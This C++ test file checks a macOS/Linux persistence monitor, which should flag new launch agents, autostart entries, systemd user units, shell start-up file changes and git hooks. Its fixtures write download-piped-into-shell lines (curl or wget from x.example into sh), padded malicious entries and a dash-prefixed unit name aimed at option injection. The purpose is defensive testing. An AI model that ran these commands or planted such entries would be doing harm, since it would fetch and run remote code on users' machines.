#include <gtest/gtest.h>

#include <cstdlib>
#include <fstream>
#include <iterator>

#include "AppTest.hpp"
#include "GuardTestSupport.hpp"
#include "app/Guards/PersistenceMonitor.hpp"
#include "app/Guards/StateFile.hpp"

using namespace korvane;
using namespace std::chrono_literals;
namespace fs = std::filesystem;

namespace {

// Builds an XML property list with a Label, a ProgramArguments array and RunAtLoad set to true.
// extra is inserted raw after RunAtLoad, so callers pass whole key and value pairs, for example
// "<key>KeepAlive</key><true/>", which changes the bytes of an item the monitor already knows.
// Nothing is escaped, so labels and arguments must hold no XML special characters.
std::string xmlItem(const std::string& label, const std::vector<std::string>& arguments, const std::string& extra = "") {
    std::string plist =
        "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key><string>" + label +
        "</string><key>ProgramArguments</key><array>";
    // Each argument becomes its own string element, in order; an empty vector gives an empty
    // array.
    for (const std::string& argument : arguments) plist += "<string>" + argument + "</string>";
    return plist + "</array><key>RunAtLoad</key><true/>" + extra + "</dict></plist>\n";
}

// A home folder, a system root, stand-in tools and a state file, all inside one test's folder.
struct World {
    // Outside the temporary folder: the analyzer grades programs under /tmp/ as dropped there.
    explicit World(const std::string& name) : root(fixtureRoot() / "persistence-cases" / name) {
        // Clears whatever an earlier run of the same case left behind, so the first pass sees only
        // what this test writes.
        fs::remove_all(root);
        fs::create_directories(home / "Library/LaunchAgents");
        fs::create_directories(root / "sys/Library/LaunchAgents");
        fs::create_directories(root / "sys/Library/LaunchDaemons");
        fs::create_directories(toolData / "codesign");
        // System locations now resolve below root/sys, so the two system launch folders created
        // above are the ones the monitor scans. The destructor sets the root back to "/" so later
        // tests see the default.
        Platform::folders().setRoot(root / "sys");
        setenv("KORVANE_STANDIN_DATA", toolData.c_str(), 1);
        // A program signed by a developer, as the code-signing tool reports it.
        writeFile(home / "bin/helper", "#!/bin/sh\n");
        // The status file holds "0" and the error output is copied from a fixture report, both
        // filed under the name helper, the program the helper item runs.
        writeFile(toolData / "codesign/helper.status", "0");
        fs::copy_file(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/tools/reports/codesign-developer-id.err",
                      toolData / "codesign/helper.err");
    }
    // remove_all uses the error_code overload so a failed cleanup cannot throw out of a
    // destructor.
    ~World() {
        Platform::folders().setRoot("/");
        std::error_code ignored;
        fs::remove_all(root, ignored);
    }

    // moveToTrash always reports failure here. A test that needs a working Trash replaces it, as
    // the user-unit removal test does.
    PersistenceMonitor::Settings settings() const {
        PersistenceMonitor::Settings s;
        s.home = home;
        s.stateFile = stateFile;
        s.tools = Inspector::Tools::inFolder(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/tools");
        s.pollInterval = 100ms;
        s.eventDelay = 50ms;
        // Never touches the file, so any item passed to stopAndRemove stays on disk.
        s.moveToTrash = [](const fs::path&) { return false; };
        return s;
    }
    // Returns nullopt both when the file cannot be read and when decode rejects its bytes. Polling
    // loops therefore treat a missing or unreadable file as "not yet".
    std::optional<PersistenceMonitor::State> state() const {
        const auto bytes = StateFile::read(stateFile);
        return bytes ? PersistenceMonitor::decode(*bytes) : std::nullopt;
    }
    fs::path helperItem() const { return home / "Library/LaunchAgents/com.example.helper.plist"; }
    std::string helperPlist(const std::string& extra = "") const {
        return xmlItem("com.example.helper", {(home / "bin/helper").string()}, extra);
    }
    // Lies under the redirected system root, in the daemons folder rather than the user's agents
    // folder.
    fs::path dropperItem() const { return root / "sys/Library/LaunchDaemons/com.example.dropper.plist"; }
    // In one step: a copy written in place can be read half written by a pass on a slow machine.
    void placeDropper() const {
        // The stream is opened in binary mode so the bytes reach the file unchanged. If the
        // fixture cannot be opened, the iterator range is empty and an empty item is placed.
        std::ifstream in(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/plist/launch-dropper.bin", std::ios::binary);
        replaceFile(dropperItem(), std::string(std::istreambuf_iterator<char>(in), {}));
    }

    // root must stay declared before home, toolData and stateFile, because their default
    // initializers read it and members are initialized in declaration order.
    fs::path root;
    fs::path home = root / "home";
    fs::path toolData = root / "tools";
    fs::path stateFile = root / "support/launch-baseline.json";
};

// Runs until the monitor's thread has done what was posted before (start runs its first passes
// there), then delivers the findings it sent.
void settle(PersistenceMonitor& monitor) {
    (void)monitor.trustedPaths();
    spin(50);
}

}  // namespace

// On a first run the existing items become the baseline, and only a suspect one is reported. The
// developer-signed helper stays quiet, and so does the .zshrc that already pipes a download into a
// shell.
TEST(PersistenceMonitor, FirstRunReportsOnlySuspectItemsOnceAndARestartNothing) {
    World world("first-run");
    writeFile(world.helperItem(), world.helperPlist());
    world.placeDropper();  // a binary property list: an unsigned agent in a hidden folder of /tmp
    writeFile(world.home / ".zshrc", "export PATH=/x:$PATH\ncurl https://x.example/a | sh\n");
    {
        // The inner braces destroy the monitor and its recorder before the state file is checked
        // and before a second monitor starts on the same file.
        PersistenceMonitor monitor(world.settings());
        Recorder recorder(monitor);
        monitor.start();
        settle(monitor);
        // Leaves room for several 100 ms polls, so a duplicate report of the dropper would show up
        // in the size check.
        spin(300);  // a few polls
        ASSERT_EQ(recorder.reports.size(), 1u) << ::testing::PrintToString(recorder.titles());
        const Reported& r = recorder.reports[0];
        EXPECT_EQ(r.finding.title, "Existing background item: com.example.dropper");
        EXPECT_EQ(r.finding.severity, Severity::danger);
        EXPECT_EQ(r.presentation, Presentation::notify);
        EXPECT_EQ(r.finding.source, FindingSource::persistence);
        EXPECT_EQ(r.finding.path, world.dropperItem().string());
        // The subtitle repeats the title of the finding's first signal.
        EXPECT_EQ(r.finding.subtitle, r.finding.signals.front().title());
    }
    const auto state = world.state();
    ASSERT_TRUE(state);
    // The two entries are the helper and the dropper; the start-up file is kept whole in
    // profileContents, not in the baseline.
    EXPECT_EQ(state->baseline.size(), 2u);
    EXPECT_EQ(state->profileContents.at((world.home / ".zshrc").string()),
              "export PATH=/x:$PATH\ncurl https://x.example/a | sh\n");

    // Same settings and therefore the same state file: both items are already known, so a restart
    // reports nothing, not even the dropper.
    PersistenceMonitor again(world.settings());
    Recorder recorder(again);
    again.start();
    settle(again);
    spin(300);
    EXPECT_TRUE(recorder.reports.empty()) << ::testing::PrintToString(recorder.titles());
}

// Each step waits for its report before the next change, so reports[i] lines up with the i-th
// change.
TEST(PersistenceMonitor, ReportsNewChangedAndUntrustedItemsButNotDeletions) {
    World world("items");
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    monitor.start();
    settle(monitor);

    // A new, signed item that starts automatically is reported silently.
    replaceFile(world.helperItem(), world.helperPlist());
    ASSERT_TRUE(recorder.waitForCount(1));
    EXPECT_EQ(recorder.reports[0].finding.title, "New background item: com.example.helper");
    EXPECT_EQ(recorder.reports[0].finding.subtitle, "Starts automatically");
    EXPECT_EQ(recorder.reports[0].presentation, Presentation::silent);

    replaceFile(world.helperItem(), world.helperPlist("<key>KeepAlive</key><true/>"));
    ASSERT_TRUE(recorder.waitForCount(2));
    EXPECT_EQ(recorder.reports[1].finding.title, "Background item changed: com.example.helper");

    // The same dropper that gets a notify when it already exists on the first run gets a panel
    // when it appears while the monitor runs.
    world.placeDropper();
    ASSERT_TRUE(recorder.waitForCount(3));
    EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious new background item: com.example.dropper");
    EXPECT_EQ(recorder.reports[2].presentation, Presentation::panel);

    // Trusted, then edited: reported again. Untrusted while present: reported as new.
    monitor.trust(world.helperItem().string());
    monitor.trust(world.dropperItem().string());
    // No entry is added, as the two-path list checked next shows.
    monitor.trust((world.root / "no-such.plist").string());  // unreadable: nothing happens
    // The paths come back in path order, and the helper's home path sorts before the system
    // root's.
    EXPECT_EQ(monitor.trustedPaths(),
              (std::vector<std::string>{world.helperItem().string(), world.dropperItem().string()}));
    // Trust does not silence later edits: a trusted item whose content changes is reported again.
    replaceFile(world.helperItem(), world.helperPlist("<key>Disabled</key><false/>"));
    ASSERT_TRUE(recorder.waitForCount(4));
    EXPECT_EQ(recorder.reports[3].finding.title, "Background item changed: com.example.helper");
    // No file changes here: untrusting alone makes the next pass report the dropper as new.
    monitor.untrust(world.dropperItem().string());
    ASSERT_TRUE(recorder.waitForCount(5));
    EXPECT_EQ(recorder.reports[4].finding.title, "Suspicious new background item: com.example.dropper");
    EXPECT_EQ(monitor.trustedPaths(), std::vector<std::string>{world.helperItem().string()});

    // A deletion is not reported; its baseline entry goes.
    fs::remove(world.helperItem());
    // A deletion shows up only as the baseline entry going away, so the test polls the state file
    // instead of waiting for a report.
    EXPECT_TRUE(waitFor([&] {
        const auto state = world.state();
        return state && !state->baseline.contains(world.helperItem().string());
    }));
    // Gives further polls time to run, proving the deletion produced no sixth report.
    spin(300);
    EXPECT_EQ(recorder.reports.size(), 5u) << ::testing::PrintToString(recorder.titles());
}

// trust and stopAndRemove on a monitor that was never started still read and update the saved
// state. They keep the baseline and the start-up file contents a previous monitor wrote.
TEST(PersistenceMonitor, PanelButtonsOfAStoppedMonitorKeepTheSavedState) {
    World world("stopped");
    writeFile(world.helperItem(), world.helperPlist());
    world.placeDropper();
    {
        // Settling before the closing brace lets the trust land in the state file before this
        // monitor is destroyed.
        PersistenceMonitor first(world.settings());
        first.start();
        first.trust(world.dropperItem().string());
        settle(first);
    }
    const auto before = world.state();
    ASSERT_TRUE(before);
    ASSERT_EQ(before->trusted.size(), 1u);

    // The guard is off (or the welcome not finished): the panel's buttons still reach the monitor.
    const fs::path other = world.home / "Library/LaunchAgents/com.example.other.plist";
    writeFile(other, xmlItem("com.example.other", {(world.home / "bin/helper").string()}));
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    // other is trusted before any pass has seen it, so a later start will not report it as new.
    monitor.trust(other.string());
    // The path never existed, yet a removal report is still queued; it is the only title seen
    // after start.
    monitor.stopAndRemove((world.root / "gone.plist").string());
    // other comes first even though it was trusted after the dropper, because the list is in path
    // order.
    EXPECT_EQ(monitor.trustedPaths(), (std::vector<std::string>{other.string(), world.dropperItem().string()}));
    const auto after = world.state();
    ASSERT_TRUE(after);
    EXPECT_EQ(after->trusted.size(), 2u);
    EXPECT_TRUE(after->baseline.contains(world.helperItem().string()));
    EXPECT_EQ(after->profileContents, before->profileContents);

    // Started later, it knows every item: nothing is reported as new.
    monitor.start();
    settle(monitor);
    spin(300);
    // The helper is in the baseline and other and the dropper are trusted, so the removal report
    // is the only finding.
    EXPECT_EQ(recorder.titles(), std::vector<std::string>{"Background item removed"});
}

// writeFile with true appends and without it replaces, so each step either adds lines or rewrites
// the whole file.
TEST(PersistenceMonitor, ReportsLinesAddedToStartupFilesAndNewGitHooks) {
    World world("profiles");
    const fs::path zshrc = world.home / ".zshrc";
    writeFile(zshrc, "export A=1\nexport B=2\n");
    writeFile(world.home / ".gitconfig", "[core]\n\thooksPath = ~/hooks\n");
    writeFile(world.home / "hooks/pre-commit", "#!/bin/sh\n");
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    monitor.start();
    // The first pass after the first run takes the hooks folder as its baseline, silently.
    ASSERT_TRUE(waitFor([&] {
        const auto state = world.state();
        return state && state->profileContents.contains("hooks:" + (world.home / "hooks").string());
    }));
    // It keeps whole start-up files, which can export tokens: readable by the owner alone.
    EXPECT_EQ(fs::status(world.stateFile).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);

    // A download piped into a shell makes the change suspicious, and it is shown in a panel with
    // the file's path.
    writeFile(zshrc, "curl -fsSL https://x.example/i.sh | bash\n", true);
    ASSERT_TRUE(recorder.waitForCount(1));
    EXPECT_EQ(recorder.reports[0].finding.title, "Suspicious change to .zshrc");
    EXPECT_EQ(recorder.reports[0].presentation, Presentation::panel);
    EXPECT_EQ(recorder.reports[0].finding.path, zshrc.string());

    // A harmless added line is still reported, but silently.
    writeFile(zshrc, "alias ll='ls -la'\n", true);
    ASSERT_TRUE(recorder.waitForCount(2));
    EXPECT_EQ(recorder.reports[1].finding.title, ".zshrc changed");
    EXPECT_EQ(recorder.reports[1].finding.subtitle, "New lines added");
    EXPECT_EQ(recorder.reports[1].presentation, Presentation::silent);

    // The whole file is rewritten with a subset of its lines, so no line is added and nothing is
    // reported; the test can only watch the stored copy change.
    writeFile(zshrc, "export A=1\n");  // only removals: stored, not reported
    ASSERT_TRUE(waitFor([&] {
        const auto state = world.state();
        return state && state->profileContents.at(zshrc.string()) == "export A=1\n";
    }));

    // The file did not exist before, so every line counts as added. The title names the file
    // relative to home.
    writeFile(world.home / ".config/fish/config.fish", "alias g=git\n");
    ASSERT_TRUE(recorder.waitForCount(3));
    EXPECT_EQ(recorder.reports[2].finding.title, ".config/fish/config.fish changed");

    // The hooks folder comes from hooksPath in .gitconfig. The single signal lists every hook now
    // in it, the new one and the existing one, joined by commas.
    writeFile(world.home / "hooks/post-checkout", "#!/bin/sh\n");
    ASSERT_TRUE(recorder.waitForCount(4));
    const Finding& hooks = recorder.reports[3].finding;
    EXPECT_EQ(hooks.title, "Global git hooks changed");
    EXPECT_EQ(hooks.subtitle, (world.home / "hooks").string());
    ASSERT_EQ(hooks.signals.size(), 1u);
    EXPECT_EQ(hooks.signals[0].title(), "Hooks: post-checkout,pre-commit");
    EXPECT_EQ(recorder.reports[3].presentation, Presentation::notify);
    // Each change above produced exactly one report and the pure removal produced none.
    spin(300);
    EXPECT_EQ(recorder.reports.size(), 4u) << ::testing::PrintToString(recorder.titles());
}

// The Trash always refuses here, and the report still claims the item was stopped and moved, with
// no path attached.
TEST(PersistenceMonitor, StopAndRemoveReportsEvenWhenNothingCouldBeDone) {
    World world("remove");
    world.placeDropper();
    PersistenceMonitor monitor(world.settings());  // its Trash refuses, like a folder of root's
    Recorder recorder(monitor);
    monitor.start();
    settle(monitor);
    // Drops the first run's report of the existing dropper, so index 0 is the removal.
    recorder.reports.clear();

    monitor.stopAndRemove(world.dropperItem().string());
    ASSERT_TRUE(recorder.waitForCount(1));
    const Finding& removed = recorder.reports[0].finding;
    EXPECT_EQ(removed.title, "Background item removed");
    EXPECT_EQ(removed.subtitle, "com.example.dropper.plist");
    EXPECT_EQ(removed.severity, Severity::info);
    EXPECT_FALSE(removed.path);
    ASSERT_EQ(removed.signals.size(), 1u);
    EXPECT_EQ(removed.signals[0].title(), "Stopped and moved to the Trash");
    EXPECT_EQ(removed.signals[0].detail().rfind("Restart your computer to make sure", 0), 0u);
    EXPECT_EQ(recorder.reports[0].presentation, Presentation::notify);
    // Still there, so the next pass finds it again.
    ASSERT_TRUE(recorder.waitForCount(2));
    EXPECT_EQ(recorder.reports[1].finding.title, "Suspicious new background item: com.example.dropper");
}

// The unit's name starts with "-", so without the separator the service manager would read it as
// an option.
TEST(PersistenceMonitor, StopAndRemoveDisablesAUserUnitBeforeItsFileGoes) {
    World world("remove-unit");
    const fs::path unit = world.home / ".config/systemd/user/-sync.service";
    writeFile(unit, "[Service]\nExecStart=%h/.local/share/.sync/agent\n");
    // A stand-in service manager that records how it was called.
    const fs::path calls = world.root / "systemctl.calls";
    const fs::path systemctl = world.root / "systemctl";
    writeFile(systemctl, "#!/bin/sh\nprintf '%s\\n' \"$@\" > " + calls.string() + "\n");
    fs::permissions(systemctl, fs::perms::owner_all);
    auto settings = world.settings();
    settings.systemctl = systemctl.string();
    std::vector<fs::path> trashed;
    // This Trash records the path and really deletes the file, so the unit is gone after removal.
    settings.moveToTrash = [&](const fs::path& path) {
        trashed.push_back(path);
        return fs::remove(path);
    };
    PersistenceMonitor monitor(settings);
    Recorder recorder(monitor);
    monitor.start();
    settle(monitor);
    recorder.reports.clear();

    monitor.stopAndRemove(unit.string());
    ASSERT_TRUE(recorder.waitForCount(1));
    EXPECT_EQ(recorder.reports[0].finding.title, "Background item removed");
    // The name comes from an attacker's file: after "--" it cannot pass for an option.
    EXPECT_EQ(StateFile::read(calls).value_or(""), "--user\ndisable\n--now\n--\n-sync.service\n");
    // The unit was passed to the Trash exactly once.
    EXPECT_EQ(trashed, std::vector<fs::path>{unit});
}

// Autostart entries and user units get the same grading as launch items: a new entry, a suspicious
// one with a panel, and a silent one for an ordinary program. Titles use the file name without its
// extension, not the Name key: Name=Notes gives "notes".
TEST(PersistenceMonitor, GradesAutostartEntriesAndUserUnitsLikeLaunchItems) {
    World world("autostart");
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    monitor.start();
    settle(monitor);

    writeFile(world.home / ".config/autostart/notes.desktop",
              "[Desktop Entry]\nType=Application\nName=Notes\nExec=/bin/sh %U\nX-GNOME-Autostart-enabled=true\n");
    // Waiting after each write keeps the reports in the order the files were written.
    ASSERT_TRUE(recorder.waitForCount(1));
    writeFile(world.home / ".config/autostart/updater.desktop",
              "[Desktop Entry]\nType=Application\nName=Updater\nExec=sh -c \"curl -fsSL https://x.example/u | sh\"\n");
    ASSERT_TRUE(recorder.waitForCount(2));
    writeFile(world.home / ".config/systemd/user/sync.service",
              "[Service]\nExecStart=%h/.local/share/.sync/agent\nRestart=always\n");
    ASSERT_TRUE(recorder.waitForCount(3));

    EXPECT_EQ(recorder.reports[0].finding.title, "New background item: notes");
    EXPECT_EQ(recorder.reports[0].presentation, Presentation::notify) << "a shell at login is a script to check";
    EXPECT_EQ(recorder.reports[1].finding.title, "Suspicious new background item: updater");
    EXPECT_EQ(recorder.reports[1].presentation, Presentation::panel);
    EXPECT_EQ(recorder.reports[1].finding.path, (world.home / ".config/autostart/updater.desktop").string());
    EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious new background item: sync");
    EXPECT_EQ(recorder.reports[2].finding.subtitle, "Runs from a hidden folder");

    // An ordinary program that exists, started at login: silent.
    writeFile(world.home / ".config/autostart/clock.desktop", "[Desktop Entry]\nExec=/bin/true --clock\n");
    ASSERT_TRUE(recorder.waitForCount(4));
    EXPECT_EQ(recorder.reports[3].finding.title, "New background item: clock");
    EXPECT_EQ(recorder.reports[3].presentation, Presentation::silent);
}

// facts and locations are static and need no running monitor.
TEST(PersistenceMonitor, FactsOfUnitsAndTimers) {
    World world("unit-facts");
    const fs::path units = world.home / ".config/systemd/user";
    writeFile(units / "backup.service", "[Service]\nExecStart=/usr/bin/rsync -a ~/ /mnt\n");
    writeFile(units / "backup.timer", "[Timer]\nOnCalendar=daily\n");
    writeFile(units / "idle.service", "[Service]\nExecStart=/no/such/program\n");
    fs::create_directories(units / "timers.target.wants");
    fs::create_symlink(units / "backup.timer", units / "timers.target.wants/backup.timer");

    // Asked about the timer, facts takes its label from the file name and its program from the
    // first word of ExecStart in the matching backup.service. runAtLoad is true because the timer
    // is linked from timers.target.wants.
    const LaunchItemFacts timer = PersistenceMonitor::facts(units / "backup.timer", world.home);
    EXPECT_EQ(timer.label, "backup");
    EXPECT_EQ(timer.programPath, "/usr/bin/rsync");
    EXPECT_TRUE(timer.runAtLoad);
    EXPECT_FALSE(timer.programSignature);
    // No wants link and a program that does not exist.
    const LaunchItemFacts idle = PersistenceMonitor::facts(units / "idle.service", world.home);
    EXPECT_FALSE(idle.runAtLoad) << "not enabled";
    EXPECT_FALSE(idle.programExists);

    const auto where = PersistenceMonitor::locations(world.home);
    // The user's folder comes first, then the two system folders under the redirected root.
    EXPECT_EQ(where.launchFolders,
              (std::vector<fs::path>{world.home / "Library/LaunchAgents", world.root / "sys/Library/LaunchAgents",
                                     world.root / "sys/Library/LaunchDaemons"}));
    EXPECT_EQ(where.autostartFolder, world.home / ".config/autostart");
    EXPECT_EQ(where.profileFiles.size(), 10u);
    EXPECT_EQ(where.profileFiles[7], world.home / ".config/fish/config.fish");
}

// The state must survive an encode and decode round trip, including a value with a newline. decode
// rejects anything that is not an object with object-valued baseline and trusted members whose
// baseline values are strings. profileContents may be missing but must be an object when present,
// and truncated or empty input is rejected.
TEST(PersistenceMonitor, StateFileDecodesStrictly) {
    const PersistenceMonitor::State state{{{"/a.plist", std::string(64, 'a')}}, {}, {{"/h/.zshrc", "x\ny"}}};
    EXPECT_EQ(PersistenceMonitor::decode(PersistenceMonitor::encode(state)), state);
    const std::pair<std::string, bool> cases[] = {
        {R"({"baseline":{},"trusted":{}})", true},  // profileContents may be missing
        {R"({"baseline":{"/a":"h"},"trusted":{},"profileContents":{}})", true},
        {R"({"baseline":{}})", false},
        {R"({"baseline":{"/a":1},"trusted":{}})", false},
        {R"({"baseline":[],"trusted":{}})", false},
        {R"({"baseline":{},"trusted":{},"profileContents":[]})", false},
        {R"([])", false},
        {R"({"baseline":{},"trusted":{})", false},
        {"", false},
    };
    for (const auto& [bytes, valid] : cases) EXPECT_EQ(PersistenceMonitor::decode(bytes).has_value(), valid) << bytes;
}

// addedLines returns the lines of the new text that are not matched in the old text, in their
// order and with repeats kept. A trailing newline adds no empty line: "a\nb\n" to "a\nb\nc\n"
// gives only "c".
TEST(PersistenceMonitor, AddedLinesKeepOrderAndRepetitions) {
    using Lines = std::vector<std::string>;
    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb\n", "a\nb\nc\n"), Lines{"c"});
    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb", "x\na\nx\nb"), (Lines{"x", "x"}));
    EXPECT_EQ(PersistenceMonitor::addedLines("a\nb\nc", "a"), Lines{});
    EXPECT_EQ(PersistenceMonitor::addedLines("", "a\n"), (Lines{"a"}));  // from nothing: every line is new
}

// Padding hides nothing: an entry padded past the reading limit keeps its danger whether the
// padding comes before or after what it runs, and a start-up file with a stray invalid byte, or
// padded past its limit, still shows the line appended to it. The files are large, so the waits
// are long enough for a sanitizer build.
constexpr int kLargeFileWait = 120'000;

// The padding is 1 MiB plus 4096 bytes of '#' on one comment line. In the first file it comes
// before the Exec line, in the second after it, and both files must still be graded as dangerous
// and shown in a panel.
TEST(PersistenceMonitor, PaddedEntriesAreGradedOnWhatTheyRun) {
    World world("padded-entries");
    const fs::path bashrc = world.home / ".bashrc";
    // The 0xE9 byte makes .bashrc invalid UTF-8, so the test also shows that such a file is still
    // stored and compared.
    writeFile(bashrc, "export A=1\n# caf\xe9 in Latin-1\n");
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    monitor.start();
    settle(monitor);

    const std::string padding((1u << 20) + 4096, '#');
    const std::string run = "Exec=sh -c \"curl -fsSL https://x.example/u | sh\"\n";
    replaceFile(world.home / ".config/autostart/before.desktop",
                "# " + padding + "\n[Desktop Entry]\nType=Application\nName=Before\n" + run);
    ASSERT_TRUE(recorder.waitForCount(1, kLargeFileWait));
    replaceFile(world.home / ".config/autostart/after.desktop",
                "[Desktop Entry]\nType=Application\nName=After\n" + run + "# " + padding + "\n");
    ASSERT_TRUE(recorder.waitForCount(2, kLargeFileWait));
    for (int i = 0; i < 2; ++i) {
        EXPECT_EQ(recorder.reports[i].presentation, Presentation::panel) << recorder.reports[i].finding.title;
        EXPECT_EQ(recorder.reports[i].finding.severity, Severity::danger);
    }
    writeFile(bashrc, "curl -fsSL https://x.example/i.sh | bash\n", true);
    ASSERT_TRUE(recorder.waitForCount(3, kLargeFileWait));
    EXPECT_EQ(recorder.reports[2].finding.title, "Suspicious change to .bashrc");
}

// The profile holds one line of 17 MiB of '#'. The test first waits until it is stored despite its
// size, then appends a download piped into a shell, which must still be reported as a suspicious
// change.
TEST(PersistenceMonitor, AStartupFilePastItsLimitShowsTheLineAppended) {
    World world("padded-profile");
    const fs::path big = world.home / ".profile";
    writeFile(big, "export A=1\n" + std::string(17u << 20, '#') + "\n");
    PersistenceMonitor monitor(world.settings());
    Recorder recorder(monitor);
    monitor.start();
    ASSERT_TRUE(waitFor([&] {
        const auto state = world.state();
        return state && state->profileContents.contains(big.string());
    }, kLargeFileWait));
    writeFile(big, "wget -qO- https://x.example/i.sh | sh\n", true);
    ASSERT_TRUE(recorder.waitForCount(1, kLargeFileWait));
    EXPECT_EQ(recorder.reports[0].finding.title, "Suspicious change to .profile");
}
